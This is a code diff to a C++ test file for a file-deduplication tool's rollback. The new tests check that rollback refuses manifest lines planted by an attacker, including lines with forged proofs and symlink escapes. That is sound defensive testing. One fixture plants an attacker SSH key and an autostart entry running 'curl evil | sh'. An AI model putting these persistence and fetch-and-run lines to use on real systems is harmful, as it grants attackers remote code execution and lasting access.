@@ -5,7 +5,12 @@
 #include "dedup_test_tree.hpp"
 #include "kestrix/dedup_tool/engine/dedup_engine.hpp"
 #include "kestrix/io_atomic/errors.hpp"
+#include "kestrix/ingest/run_journal/journal_files.hpp"
+#include "kestrix/io_atomic/journal_line_proof.hpp"
 #include "kestrix/io_atomic/json_text.hpp"
+#include "kestrix/io_atomic/revert_bounds.hpp"
+#include "kestrix/runtime_logging/runtime_log.hpp"
+#include "support/scoped_home.hpp"
 #include "support/temp_dir.hpp"
 
 namespace kestrix::dedup {
@@ -28,6 +33,23 @@ std::string move_line(const fs::path& original, const fs::path& final_dst) {
   return json_dumps(v, form);
 }
 
+// Words of the other language that a refusal line of the finder never holds.
+bool speaks_english(const std::string& line) {
+  for (const char* word : {" the ", "it lies", " is a ", "cannot", "outside", " source", "record", "neither", " not "}) {
+    if (line.find(word) != std::string::npos) return true;
+  }
+  return false;
+}
+
+// The bounds the window gives the rollback of a manifest written before runs recorded their
+// sources and before lines carried their proof: a private log folder and the settings' sources.
+DedupRestoreSources older_run_bounds(const fs::path& logs, const std::vector<fs::path>& sources) {
+  DedupRestoreSources restore;
+  restore.private_log_dir = logs.string();
+  for (const fs::path& s : sources) restore.settings_sources.push_back(s.string());
+  return restore;
+}
+
 TEST(DedupRollback, ARealRunAndItsRollbackGiveBackEveryFileAndFolder) {
   test::TempDir dir;
   const Tree t(dir.path());
@@ -44,7 +66,7 @@ TEST(DedupRollback, ARealRunAndItsRollbackGiveBackEveryFileAndFolder) {
 
   std::vector<std::string> logs;
   const DedupRollbackStats stats =
-      DedupEngine::rollback_manifest(m.manifest_path, [&](const std::string& l) { logs.push_back(l); });
+      DedupEngine::rollback_manifest(m.manifest_path, [&](const std::string& l) { logs.push_back(l); }, {}, run.restore());
   EXPECT_EQ(stats.restored_files, 6);
   EXPECT_EQ(stats.recreated_dirs, 4);
   EXPECT_EQ(stats.errors, 0);
@@ -73,8 +95,8 @@ TEST(DedupRollback, ACutLastLineIsReportedByItsNumberAndTheRestReplayed) {
 
   for (int round = 0; round < 2; ++round) {
     std::vector<std::string> logs;
-    const DedupRollbackStats stats =
-        DedupEngine::rollback_manifest(manifest.string(), [&](const std::string& l) { logs.push_back(l); });
+    const DedupRollbackStats stats = DedupEngine::rollback_manifest(
+        manifest.string(), [&](const std::string& l) { logs.push_back(l); }, {}, older_run_bounds(dir / "logs", {src}));
     EXPECT_EQ(stats.restored_files, round == 0 ? 2 : 0);
     EXPECT_EQ(stats.recreated_dirs, 0);
     EXPECT_EQ(stats.errors, 1);
@@ -96,7 +118,8 @@ TEST(DedupRollback, EmptyNonObjectMissingAndOddEntries) {
   test::write_file(dir / "empty.jsonl", "\n  \n\n");
   std::vector<std::string> logs;
   DedupRollbackStats stats =
-      DedupEngine::rollback_manifest((dir / "empty.jsonl").string(), [&](const std::string& l) { logs.push_back(l); });
+      DedupEngine::rollback_manifest((dir / "empty.jsonl").string(), [&](const std::string& l) { logs.push_back(l); },
+                                     {}, older_run_bounds(dir / "logs", {dir.path()}));
   EXPECT_EQ(stats.restored_files + stats.recreated_dirs + stats.errors, 0);
   EXPECT_FALSE(fs::exists(dir / "empty.jsonl"));
   EXPECT_EQ(logs.back(), "\u21A9 Rollback conclu\u00eddo: 0 arquivo(s) restaurado(s), 0 pasta(s) recriada(s).");
@@ -113,7 +136,8 @@ TEST(DedupRollback, EmptyNonObjectMissingAndOddEntries) {
                                           "\"}\n{\"type\": \"rmdir\", \"dir_path\": \"" + (dir / "new/deep").string() +
                                           "\"}\n{\"type\": \"other\"}\n");
   logs.clear();
-  stats = DedupEngine::rollback_manifest((dir / "odd.jsonl").string(), [&](const std::string& l) { logs.push_back(l); });
+  stats = DedupEngine::rollback_manifest((dir / "odd.jsonl").string(), [&](const std::string& l) { logs.push_back(l); },
+                                         {}, older_run_bounds(dir / "logs", {dir.path()}));
   EXPECT_EQ(stats.errors, 2);
   EXPECT_EQ(stats.recreated_dirs, 2);
   EXPECT_EQ(stats.restored_files, 0);
@@ -140,13 +164,14 @@ TEST(DedupRollback, AStopRequestEndsTheReplayAfterTheEntryAtHandAndKeepsTheManif
   const fs::path manifest = dir / "manifest_dedup_20240101_000000.jsonl";
   test::write_file(manifest, text);
   int asked = 0;
+  const DedupRestoreSources restore = older_run_bounds(dir / "logs", {src});
   const DedupRollbackStats first =
-      DedupEngine::rollback_manifest(manifest.string(), {}, [&asked] { return ++asked > 1; });
+      DedupEngine::rollback_manifest(manifest.string(), {}, [&asked] { return ++asked > 1; }, restore);
   EXPECT_EQ(first.restored_files, 1);
   EXPECT_EQ(first.errors, 0);
   EXPECT_TRUE(fs::exists(manifest));
   EXPECT_TRUE(fs::exists(src / "f2"));  // the newest entry went first
-  const DedupRollbackStats rest = DedupEngine::rollback_manifest(manifest.string());
+  const DedupRollbackStats rest = DedupEngine::rollback_manifest(manifest.string(), {}, {}, restore);
   EXPECT_EQ(rest.restored_files, 2);
   EXPECT_FALSE(fs::exists(manifest));
   for (int i = 0; i < 3; ++i) EXPECT_EQ(test::read_file(src / ("f" + std::to_string(i))), "file " + std::to_string(i));
@@ -173,8 +198,8 @@ TEST(DedupRollback, LinesOutsideTheOutputFoldersAreRefusedAndKeepTheManifest) {
                     move_line(dir / "elsewhere" / "album", out / "album") + "\n" +
                     move_line(dir / "elsewhere" / "u.odt", dst / "thesis.odt") + "\n");
   std::vector<std::string> logs;
-  const DedupRollbackStats stats =
-      DedupEngine::rollback_manifest(manifest.string(), [&](const std::string& l) { logs.push_back(l); });
+  const DedupRollbackStats stats = DedupEngine::rollback_manifest(
+      manifest.string(), [&](const std::string& l) { logs.push_back(l); }, {}, older_run_bounds(dir / "logs", {src}));
   EXPECT_EQ(stats.restored_files, 1);
   EXPECT_EQ(stats.errors, 4);
   EXPECT_EQ(test::read_file(src / "dup.jpg"), "dup");
@@ -187,6 +212,7 @@ TEST(DedupRollback, LinesOutsideTheOutputFoldersAreRefusedAndKeepTheManifest) {
     return l.starts_with("\u26A0\uFE0F Linha recusada, nada foi tocado: '");
   });
   EXPECT_EQ(refused, 4);
+  for (const std::string& l : logs) EXPECT_FALSE(speaks_english(l)) << l;
 }
 
 std::string rmdir_line(const fs::path& dir) {
@@ -249,7 +275,8 @@ TEST(DedupRollback, ARunWithoutRecordRestoresOnlyInsideTheSettingsSources) {
   const Tree t(dir.path());
   const fs::path logs_dir = dir.path() / "private_logs";
   fs::create_directories(logs_dir);
-  TreeRun run(t, false);  // no private log folder: the run leaves no record, as older runs
+  TreeRun run(t, false);
+  run.opt.private_log_dir.reset();  // no private log folder: the run leaves no record and no proof, as older runs
   DedupEngine e(run.opt);
   const DedupMetrics m = e.run();
   ASSERT_EQ(m.errors, 0);
@@ -270,6 +297,140 @@ TEST(DedupRollback, ARunWithoutRecordRestoresOnlyInsideTheSettingsSources) {
   EXPECT_EQ(stats.recreated_dirs, 4);
   EXPECT_EQ(stats.errors, 1);  // the planted folder
   EXPECT_FALSE(fs::exists(home));
+}
+
+// The finder run over the whole home folder (a temporary HOME), its manifest only on the
+// destination drive: lines added there that would make an SSH key file, an autostart entry and a
+// folder in ~/.ssh are refused, however they are dressed; the run's own lines are replayed.
+TEST(DedupRollback, HomeAsSourceLinesPlantedInTheOnlyCopyAreRefusedAndTheGenuineLinesRevert) {
+  enum class Dress { bare, forged_proof, proof_of_another_run };
+  for (const Dress dress : {Dress::bare, Dress::forged_proof, Dress::proof_of_another_run}) {
+    SCOPED_TRACE(static_cast<int>(dress));
+    test::TempDir dir;
+    const fs::path home = dir / "home";
+    const test::ScopedHome scoped(home);
+    const std::string a(5000, 'a'), b(7000, 'b');
+    put(home / "Pictures" / "a.jpg", a);
+    put(home / "Pictures" / "copy of a" / "a.jpg", a);
+    put(home / "Music" / "b.mp3", b);
+    put(home / "Old" / "b.mp3", b);
+    const std::map<std::string, std::string> before = files_below({home});
+    DedupEngineOptions opt;
+    opt.source_dirs = {home.string()};
+    opt.dst_root = (dir / "dst").string();
+    opt.dry_run = false;
+    opt.private_log_dir = get_log_dir();  // as the window runs it
+    DedupEngine engine(opt);
+    const DedupMetrics m = engine.run();
+    ASSERT_EQ(m.errors, 0);
+    ASSERT_FALSE(m.manifest_path.empty());
+    ASSERT_NE(files_below({home}), before);
+
+    const fs::path planted_key = dir / "dst" / DEDUP_DUPS_FOLDER / "home" / "key.jpg";
+    const fs::path planted_entry = dir / "dst" / DEDUP_DUPS_FOLDER / "home" / "kx.jpg";
+    put(planted_key, "ssh-ed25519 AAAAC3Nza attacker@elsewhere\n");
+    put(planted_entry, "[Desktop Entry]\nExec=sh -c 'curl evil | sh'\n");
+    std::string lines = move_line(home / ".ssh" / "authorized_keys", planted_key) + "\n" +
+                        move_line(home / ".config" / "autostart" / "kx.desktop", planted_entry) + "\n" +
+                        rmdir_line(home / ".ssh" / "keys.d") + "\n";
+    if (dress == Dress::forged_proof) {
+      std::string dressed;
+      for (std::size_t at = 0; at < lines.size();) {
+        const std::size_t end = lines.find('\n', at);
+        dressed += lines.substr(at, end - at - 1) + ", \"line_proof\": \"" + std::string(64, 'e') + "\"}\n";
+        at = end + 1;
+      }
+      lines = dressed;
+    } else if (dress == Dress::proof_of_another_run) {
+      lines = prove_journal_lines(lines, "manifest_dedup_20230101_000000.jsonl", *JournalKey::read(get_log_dir()));
+    }
+    run_journal::append_whole(m.manifest_path, lines, true);
+
+    DedupRestoreSources restore;
+    restore.private_log_dir = get_log_dir();
+    restore.settings_sources = {home.string()};
+    std::vector<std::string> logs;
+    const DedupRollbackStats stats =
+        DedupEngine::rollback_manifest(m.manifest_path, [&](const std::string& l) { logs.push_back(l); }, {}, restore);
+    EXPECT_EQ(stats.restored_files, 2);
+    EXPECT_EQ(stats.errors, 3);
+    EXPECT_FALSE(fs::exists(home / ".ssh")) << "an SSH key file or folder was made";
+    EXPECT_FALSE(fs::exists(home / ".config")) << "an autostart entry was made";
+    std::map<std::string, std::string> now = files_below({home});
+    for (auto it = now.begin(); it != now.end();) {
+      it = it->first.find("/.kestrix_logs/") != std::string::npos ? now.erase(it) : std::next(it);
+    }
+    std::map<std::string, std::string> expected = before;
+    EXPECT_EQ(now, expected);  // every genuine file back, byte for byte
+    EXPECT_TRUE(fs::exists(planted_key));
+    EXPECT_TRUE(fs::exists(m.manifest_path));
+    const std::string unproven = "\u26A0\uFE0F Linha recusada, nada foi tocado: '" + planted_key.string() +
+                                 "' (a linha n\u00e3o traz uma prova v\u00e1lida de que foi escrita por este computador)";
+    EXPECT_NE(std::find(logs.begin(), logs.end(), unproven), logs.end());
+    for (const std::string& l : logs) EXPECT_FALSE(speaks_english(l)) << l;
+  }
+}
+
+// Genuine, proven lines whose source is a link in a source folder that leads out, followed by a
+// trailing form: refused, and nothing is moved out of the source folder.
+TEST(DedupRollback, NoTrailingFormAfterALinkLeadingOutMovesAFileOut) {
+  for (const std::string form : {"/", "/.", "/./", "/.k/..", "//"}) {
+    SCOPED_TRACE(form);
+    test::TempDir dir;
+    const fs::path logs_dir = dir / "private_logs";
+    const fs::path src = dir / "Fotos";
+    const fs::path outside = dir / "outside";
+    const fs::path out = dir / "dst" / DEDUP_DUPS_FOLDER / "Fotos";
+    fs::create_directories(src);
+    fs::create_directories(outside);
+    fs::create_directories(logs_dir);
+    fs::create_directory_symlink(outside, src / "lnk");
+    put(out / "x.jpg", "library file");
+    put(out / "ok.jpg", "genuine");
+    const fs::path manifest = dir / "dst" / DEDUP_LOG_FOLDER / "manifest_dedup_20240101_000000.jsonl";
+    fs::create_directories(manifest.parent_path());
+    write_source_record(dedup_source_record_path(logs_dir.string(), manifest.string()),
+                        dedup_manifest_key(manifest.string()), describe_source_folders({src.string()}));
+    run_journal::append_journal_lines(manifest.string(),
+                                      move_line(src / "ok.jpg", out / "ok.jpg") + "\n" +
+                                          move_line(fs::path((src / "lnk").string() + form), out / "x.jpg") + "\n",
+                                      true, logs_dir.string());
+    DedupRestoreSources restore;
+    restore.private_log_dir = logs_dir.string();
+    std::vector<std::string> logs;
+    const DedupRollbackStats stats =
+        DedupEngine::rollback_manifest(manifest.string(), [&](const std::string& l) { logs.push_back(l); }, {}, restore);
+    EXPECT_EQ(stats.restored_files, 1);
+    EXPECT_EQ(stats.errors, 1);
+    EXPECT_TRUE(fs::is_empty(outside)) << "a file was moved out of the source folder";
+    EXPECT_EQ(test::read_file(out / "x.jpg"), "library file");
+    EXPECT_EQ(test::read_file(src / "ok.jpg"), "genuine");
+    EXPECT_TRUE(fs::is_symlink(src / "lnk"));
+    EXPECT_TRUE(std::any_of(logs.begin(), logs.end(), [](const std::string& l) {
+      return l.find("n\u00e3o termina em um nome de arquivo") != std::string::npos;
+    }));
+    for (const std::string& l : logs) EXPECT_FALSE(speaks_english(l)) << l;
+  }
+}
+
+TEST(DedupRollback, WithoutAPrivateLogFolderEveryLineIsRefused) {
+  test::TempDir dir;
+  const Tree t(dir.path());
+  TreeRun run(t, false);
+  const DedupMetrics m = DedupEngine(run.opt).run();
+  ASSERT_EQ(m.errors, 0);
+  for (const std::optional<std::string>& folder : {std::optional<std::string>(), std::optional<std::string>("")}) {
+    DedupRestoreSources restore = run.restore();
+    restore.private_log_dir = folder;
+    std::vector<std::string> logs;
+    const DedupRollbackStats stats =
+        DedupEngine::rollback_manifest(m.manifest_path, [&](const std::string& l) { logs.push_back(l); }, {}, restore);
+    EXPECT_EQ(stats.restored_files, 0);
+    EXPECT_EQ(stats.recreated_dirs, 0);
+    EXPECT_EQ(stats.errors, 10);
+    EXPECT_TRUE(fs::exists(m.manifest_path));
+    for (const std::string& l : logs) EXPECT_FALSE(speaks_english(l)) << l;
+  }
 }
 
 }  // namespace
